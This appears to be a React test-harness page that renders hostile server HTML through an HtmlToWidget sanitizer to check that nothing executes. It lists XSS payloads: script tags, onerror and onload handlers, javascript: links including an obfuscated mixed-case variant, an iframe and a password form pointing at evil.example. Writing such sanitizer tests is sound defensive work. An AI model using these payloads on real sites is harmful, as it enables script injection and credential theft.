// HtmlToWidget fed hostile server HTML; nothing in it may run, and the layout must still hold.
import { useEffect, useState } from 'react';
import { UserManager } from '../../common/user_manager';
import { HtmlToWidget } from '../../widget/html_to_widget';
import { KitFrame } from './kit_frame';

/**
 * Joins the fragments into one string and renders it below an empty, a one-paragraph and a
 * two-paragraph input, each in its own HtmlToWidget inside one scrolling column. The scripted
 * fragments each write a different word to window.__pwned, so a value found there tells which one
 * ran. In js-link-2 the leading space, mixed case and tab entity still spell a javascript: address
 * to a URL parser. The 900px block pushes the last heading far down, which gives the #far link a
 * distance to scroll.
 */
const hostile = [
  '<p id="intro" style="display: -webkit-box;-webkit-line-clamp: 2;">Intro display: -webkit-box; text</p>',
  '<script>window.__pwned = "script"</script>',
  '<img id="broken" src="https://pics.example.org/missing.png" onerror="window.__pwned = \'onerror\'" alt="broken picture">',
  '<img id="remote" src="https://pics.example.org/photo.png" style="width: 40px; height: 20px;">',
  '<a id="js-link" href="javascript:window.__pwned = \'link\'">js link</a>',
  '<a id="js-link-2" href=" JaVa&#x09;Script:window.__pwned = \'link2\'">js link 2</a>',
  '<a id="web-link" href="https://example.org/page" target="_self">web link</a>',
  '<a id="mail-link" href="mailto:info@example.org">mail</a>',
  '<a id="ftp-link" href="ftp://example.org/file">ftp</a>',
  '<a id="anchor-link" href="#far">to the end</a>',
  '<div id="clicker" onclick="window.__pwned = \'onclick\'" style="display: -webkit-box;">click me</div>',
  '<svg id="svg" width="10" height="10" onload="window.__pwned = \'svg\'"><circle cx="5" cy="5" r="4"/></svg>',
  '<iframe id="evil-frame" src="https://evil.example/embed"></iframe>',
  '<iframe id="own-frame" src="/site/m/privacy-policy" width="300" height="150"></iframe>',
  '<style>body { display: none !important; }</style>',
  '<form action="https://evil.example/steal"><input name="pw"></form>',
  '<div style="height: 900px"></div>',
  '<h3 id="far">The end</h3>',
].join('');

export default function KitHtml() {
  // A logged-in user: pictures in HTML must still go out without the token.
  const [ready, setReady] = useState(false);
  // Runs once per mount. The page is shown after the save has resolved; if the save rejects, ready
  // stays false and the page stays blank.
  useEffect(() => {
    void UserManager.saveToken('kit-token').then(() => setReady(true));
  }, []);
  // Without this wait the pictures could be requested before the token is stored, and the check
  // would then cover a logged-out user.
  if (!ready) return null;
  return (
    <KitFrame page="HarnessKitHtml">
      <div data-testid="column" style={{ height: '100%', overflowY: 'auto' }}>
        <div data-testid="empty-slot">
          <HtmlToWidget html="" />
        </div>
        <div data-testid="first">
          <HtmlToWidget html="<p>one</p>" />
        </div>
        <div data-testid="second">
          <HtmlToWidget html={'<p>two</p><p style="height: 60px;margin:0">tall</p>'} />
        </div>
        <div data-testid="hostile">
          <HtmlToWidget html={hostile} />
        </div>
      </div>
    </KitFrame>
  );
}
